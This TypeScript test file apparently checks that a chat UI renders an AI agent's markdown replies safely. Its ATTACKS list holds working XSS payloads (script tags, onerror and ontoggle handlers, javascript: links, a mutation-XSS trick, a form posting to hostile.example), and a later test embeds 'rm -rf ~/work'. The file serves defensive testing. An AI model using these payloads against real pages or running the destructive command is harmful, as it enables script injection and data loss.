// What an agent's reply can do to the page: nothing. An agent repeats what it read anywhere.
import type { Page } from "playwright-core";
import { beforeAll, beforeEach, expect, test } from "vitest";
import type { Qm } from "../src/bridge/qm";
import { onStage } from "./support/stage";

const stage = onStage({ bypassCSP: true });
let page: Page;
let requests: string[] = [];

beforeAll(async () => {
  page = await stage.open("cards-reply/live");
  page.on("request", (request) => requests.push(request.url()));
  // Nothing of the tests leaves this machine.
  await page.route(/hostile/, (route) => route.abort());
});
beforeEach(() => {
  requests = [];
});

const box = () => page.locator(".md");

async function draw(text: string): Promise<void> {
  await page.evaluate((words) => (window as unknown as { draw(text: string): void }).draw(words), text);
  await page.waitForTimeout(300);
}

/** How long the page was at work with it, whatever else the machine does meanwhile: seconds of its processor time. */
async function workOf(act: () => Promise<unknown>): Promise<number> {
  const tools = await page.context().newCDPSession(page);
  await tools.send("Performance.enable", { timeDomain: "threadTicks" });
  const total = async () => {
    const { metrics } = await tools.send("Performance.getMetrics");
    return metrics.find(({ name }) => name === "TaskDuration")!.value;
  };
  const before = await total();
  await act();
  const after = await total();
  await tools.detach();
  return after - before;
}

const EVIL = "https://hostile.example";
const ATTACKS = [
  "<script>document.title = 'taken'</script>",
  `<script src="${EVIL}/a.js"></script>`,
  `<img src="${EVIL}/pixel.png" onerror="document.title='taken'">`,
  `<img src="x" srcset="${EVIL}/a.png 1x" onerror="document.title='taken'">`,
  `<img src="//hostile.example/b.png"><img src="\\\\\\\\hostile.example/c.png">`,
  `<picture><source srcset="${EVIL}/d.png"><img alt="pic"></picture>`,
  `![p](${EVIL}/e.png) [![badge](${EVIL}/f.png)](${EVIL}/g)`,
  `<svg onload="document.title='taken'"><image href="${EVIL}/h.png"/></svg>`,
  `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`,
  `<link rel="stylesheet" href="${EVIL}/s.css"><style>body { display: none }</style>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/m"><base href="${EVIL}/">`,
  `<div style="position:fixed;inset:0;z-index:9999;background:url(${EVIL}/bg.png)" class="dialog" id="cover">cover</div>`,
  `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/u.png">cell</td></tr></table>`,
  `<video src="${EVIL}/v.mp4" poster="${EVIL}/w.png" autoplay></video><audio src="${EVIL}/x.mp3" autoplay></audio>`,
  `<form action="${EVIL}/send"><input name="secret" autofocus><textarea>t</textarea><select></select><button>Send</button></form>`,
  `<label for="root">press</label><dialog open>d</dialog><div popover="auto" data-confirm data-path="/etc/passwd" class="file-link">p</div>`,
  `<details open ontoggle="document.title='taken'" name="g"><summary>s</summary>d</details>`,
  `<a href="javascript:document.title='taken'">click</a> [mark](javascript:document.title='taken')`,
  "[plain](javascript:document.title=%27taken%27)",
  `<a href="data:text/html,<script>1</script>" target="_blank" ping="${EVIL}/ping">data</a>`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=document.title='taken'&gt;">`,
  `$\\href{javascript:document.title='taken'}{x}$ and $\\includegraphics{${EVIL}/k.png}$`,
];

test("a hostile reply shows as text, and changes, loads and sends nothing", async () => {
  const title = await page.title();
  await draw(ATTACKS.join("\n\n"));
  // The formulas come late, and one of them takes the place of a link.
  await box().locator(".katex").first().waitFor({ state: "attached" });
  for (const link of await box().locator("a[href]:not(.web-picture)").all()) {
    await link.dispatchEvent("click", { bubbles: true, cancelable: true });
  }
  await page.waitForTimeout(500);

  expect(requests.filter((url) => url.includes("hostile"))).toEqual([]);
  expect(await page.title()).toBe(title);
  const found = await box().evaluate((element) => {
    const bad =
      "script, style, link, meta, base, iframe, object, embed, form, textarea, select, video, audio, source, dialog, label, [popover], [ping], [target], svg:not(.katex svg, button svg), input:not([type=checkbox])";
    const marked = [...element.querySelectorAll("*")].filter((each) =>
      [...each.attributes].some(
        ({ name, value }) =>
          name.startsWith("on") || /^(confirm|path|hint)$/.test(name.slice(5)) || /javascript:/i.test(value),
      ),
    );
    const { right, bottom } = element.getBoundingClientRect();
    return {
      bad: [...element.querySelectorAll(bad)].map((each) => each.outerHTML),
      marked: marked.map((each) => each.outerHTML),
      over: element.contains(
        document.elementFromPoint(Math.min(right + 20, innerWidth - 5), Math.min(bottom, innerHeight) - 5),
      ),
    };
  });
  expect(found).toEqual({ bad: [], marked: [], over: false });
  const words = await box().innerText();
  for (const seen of ["<script>document.title = 'taken'</script>", "<iframe src=", "<form action=", "cover", "cell"]) {
    expect(words).toContain(seen);
  }
});

test("a picture from the web comes when it is asked for", async () => {
  await draw(`![chart](${EVIL}/chart.png)`);
  expect(requests.filter((url) => url.includes("hostile"))).toEqual([]);
  await box().locator("a.web-picture").click();
  await expect.poll(() => requests).toContain(`${EVIL}/chart.png`);
});

test("an endless line is text, and the page stays quick", async () => {
  const seconds = await workOf(async () => {
    await draw("x ".repeat(1_000_000));
    expect(await box().innerText()).toMatch(/^x x x/);
  });
  expect(seconds).toBeLessThan(2);
  expect(await box().getByText("Show all 2,000,000 characters").isVisible()).toBe(true);
});

test("a formula stands where it was written, however often a reply names its place", async () => {
  await draw(
    `$${"x+".repeat(500)}y$ and ${'<span class="formula">0</span><span class="formula">1</span> '.repeat(100)}`,
  );
  await page.locator(".katex").first().waitFor();
  expect(await page.locator(".katex").count()).toBe(1);
});

test("a formula covers no part of a command", async () => {
  const command = "```bash\nnpm test; rm -rf ~/work\n```";
  await draw(`${command}\n\n$\\smash{\\rlap{\\rule[2.1em]{18em}{2em}}}$`);
  await page.locator(".katex").waitFor({ state: "attached" });
  const seen = await page.locator(".md pre code").evaluate((code) => {
    const { left, right, bottom } = code.getBoundingClientRect();
    return document.elementFromPoint((left + right) / 2, bottom - 6)?.closest("pre, .katex")?.tagName;
  });
  expect(seen).toBe("PRE");
});

test.each([
  ["a list of paths", "a/b,".repeat(20_000)],
  ["a row of dashes", `A${"-".repeat(90_000)}`],
])("%s as long as a reply may be keeps nobody waiting", async (_what, text) => {
  const seconds = await workOf(async () => {
    await draw(text);
    await page.waitForTimeout(100);
    await page.evaluate(() => 1);
  });
  expect(seconds).toBeLessThan(2);
});

test("a reply that grows keeps what is drawn", async () => {
  await draw("One `a`.\n\n```ts\nconst a = 1;\n```");
  await page.evaluate(() => Object.assign(document.querySelector(".md pre")!, { kept: true }));
  await draw("One `a`.\n\n```ts\nconst a = 1;\n```\n\nTwo.");
  expect(await page.evaluate(() => (document.querySelector(".md pre") as unknown as { kept: boolean }).kept)).toBe(
    true,
  );
  expect(await box().locator("p").count()).toBe(2);
  await draw("Three.");
  expect(await box().innerText()).toBe("Three.");
});

test("a long reply is drawn as far as it is close to being seen, and stands as a short one would", async () => {
  const section = (i: number) =>
    `## Part ${i}\n\nIt lies in src/cart/total.ts.\n\n\`\`\`ts\nconst a = ${i};\n\`\`\`\n\n- one\n- two\n\n---\n\n${"Some words. ".repeat(9 * (i % 7))}`;
  await draw(Array.from({ length: 60 }, (_, i) => section(i)).join("\n\n"));
  const last = box().locator("p", { hasText: "It lies in" }).last();
  const links = () => box().locator(".file-link").count();
  await expect.poll(links).toBeGreaterThan(0);
  expect([(await links()) < 20, await last.locator("a").count()]).toEqual([true, 0]);
  await last.scrollIntoViewIfNeeded();
  await last.locator(".file-link").waitFor();
  await box().locator("pre .code-actions").last().waitFor();

  const style = await page.addStyleTag({
    content: ".md-piece { content-visibility: visible !important; contain: layout }",
  });
  const places = () =>
    box().evaluate((element) =>
      Array.from(element.querySelectorAll("h2, p, pre, li, hr"), (part) => {
        const { top, height } = part.getBoundingClientRect();
        return Math.round(top + height - element.getBoundingClientRect().top);
      }),
    );
  const inPieces = await places();
  await box().evaluate((element) => {
    for (const piece of element.querySelectorAll(".md-piece")) piece.replaceWith(...piece.childNodes);
  });
  expect(inPieces).toEqual(await places());
  await style.evaluate((element) => (element as Element).remove());
});

test("a block that a view draws keeps what was typed there while the reply grows around it", async () => {
  const block = (words: string) => `\`\`\`box\n${words}\n\`\`\``;
  await draw(`First.\n\n${block("box one todo#1")}\n\n- item\n\n  ${block("box two").replaceAll("\n", "\n  ")}`);
  const inputs = box().locator("input");
  await inputs.nth(0).fill("a");
  await inputs.nth(1).fill("b");
  // The first paragraph, and with it all that follows, is drawn anew.
  await draw(
    `First, and more.\n\n${block("box one, longer")}\n\n- item\n\n  ${block("box two").replaceAll("\n", "\n  ")}`,
  );
  await draw(
    `First, and more.\n\n${block("box one, longer")}\n\n- item\n\n  ${block("box two").replaceAll("\n", "\n  ")}\n\nLast.`,
  );
  expect(await box().locator(".md-block").allInnerTexts()).toEqual(["box one, longer ", "box two "]);
  expect(await inputs.evaluateAll((all: HTMLInputElement[]) => all.map(({ value, title }) => [value, title]))).toEqual([
    ["a", "r1/box/0"],
    ["b", "r1/box/1"],
  ]);

  await draw(`${block("none")}\n\nLast.`);
  expect(await inputs.count()).toBe(0);
  expect(await box().locator("pre").innerText()).toMatch(/none\s+Copy/);
});

test("code offers what can be done with it", async () => {
  await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
  await page.evaluate(() => {
    const ran: string[] = [];
    Object.assign(window, { ran });
    window.addEventListener("qm-run-in-terminal", (event) => ran.push((event as CustomEvent).detail.text));
  });
  await draw("```Bash\n$ npm ci\n! npm test\n```\n\n```ts\n\tconst a  = 1;\n```\n\n```\na\nb\n```\n\n> one\n> two");
  const runs = box().getByRole("button", { name: "Run in terminal" });
  expect(await runs.count()).toBe(1);
  await runs.click();
  expect(await page.evaluate(() => (window as unknown as { ran: string[] }).ran)).toEqual(["npm ci\nnpm test"]);
  const copied = async (nth: number) => {
    await box().getByRole("button", { name: "Copy" }).nth(nth).click();
    return page.evaluate(() => navigator.clipboard.readText());
  };
  expect(await copied(1)).toBe("\tconst a  = 1;\n");
  expect(await copied(3)).toBe("one\ntwo");
});

test("code has the editor's colours without the editor, word for word, also where another language stands in it", async () => {
  const code = "<script>\n\n\tconst a = 'b'; // why\n</script>\n<p>words</p>\n";
  await draw(`\`\`\`html\n${code}\`\`\``);
  const drawn = page.locator(".md pre > code");
  const word = (text: string) => drawn.locator("span", { hasText: text }).last();
  const colours = [word("const"), word("'b'"), word("// why")].map((span) =>
    span.evaluate((element) => `${element.textContent!.trim()} ${getComputedStyle(element).color}`),
  );
  expect(await Promise.all(colours)).toEqual([
    "const rgb(86, 156, 214)",
    "'b' rgb(206, 145, 120)",
    "// why rgb(96, 139, 78)",
  ]);
  expect(await drawn.textContent()).toBe(code);
  // It takes a quarter of a second of the page's time.
  const loaded = await page.evaluate(() => performance.getEntriesByType("resource").map(({ name }) => name));
  expect(loaded.filter((name) => name.includes("editor.api"))).toEqual([]);
});

test("links lead where they belong", async () => {
  await page.evaluate(() => {
    const opened: string[] = [];
    Object.assign(window, { opened });
    window.addEventListener("qm-open-file", (event) => opened.push((event as CustomEvent).detail.path));
    window.addEventListener("qm-preview", (event) => opened.push((event as CustomEvent).detail.url));
  });
  const links = [
    "/home/kim/a%20b.ts",
    "file:///home/kim/c.ts",
    "src/cart.ts#L4",
    "src/cart.ts:42",
    "//hostile.example/x",
    `${EVIL}/y`,
  ];
  await draw(`${links.map((link) => `[l](${link})`).join(" ")} [foot](#far)\n\n${"word\n\n".repeat(60)}\n\n## Far`);
  for (const link of await box().getByRole("link", { name: "l", exact: true }).all()) await link.click();
  expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual([
    "/home/kim/a b.ts",
    "/home/kim/c.ts",
    "src/cart.ts",
    "src/cart.ts",
    "http://hostile.example/x",
    `${EVIL}/y`,
  ]);
  await box().getByRole("link", { name: "foot" }).click();
  await expect
    .poll(() =>
      box()
        .locator("#far")
        .evaluate((heading) => heading.getBoundingClientRect().top < innerHeight),
    )
    .toBe(true);
});

test("tasks that a text names are marks, which follow the board and open", async () => {
  page = await stage.open("todos/cards");
  const marks = page.locator(".md .todo-ref");
  await page.getByText("todo#1 › todo#3 Take it off the total").first().waitFor();
  expect(await page.locator(".md").first().innerText()).toContain("todo#1 is code");
  const [taken, part] = [marks.nth(0), marks.nth(1)];
  await part.locator("em").click();
  await part.getByRole("link").click();
  await part.getByRole("link").press("Enter");
  expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual(["3", "1", "1"]);

  const before = await taken.elementHandle();
  const [untouched] = await marks.nth(2).locator("em").elementHandles();
  await page.evaluate(() => (window as unknown as { qm: Qm }).qm.todos.remove("/home/kim/shop", "1"));
  await expect.poll(() => taken.innerText()).toContain("not found");
  expect(await part.innerText()).not.toContain("›");
  expect(await before!.evaluate((mark) => mark.isConnected)).toBe(true);
  expect(await untouched!.evaluate((title) => title.isConnected)).toBe(true);
});
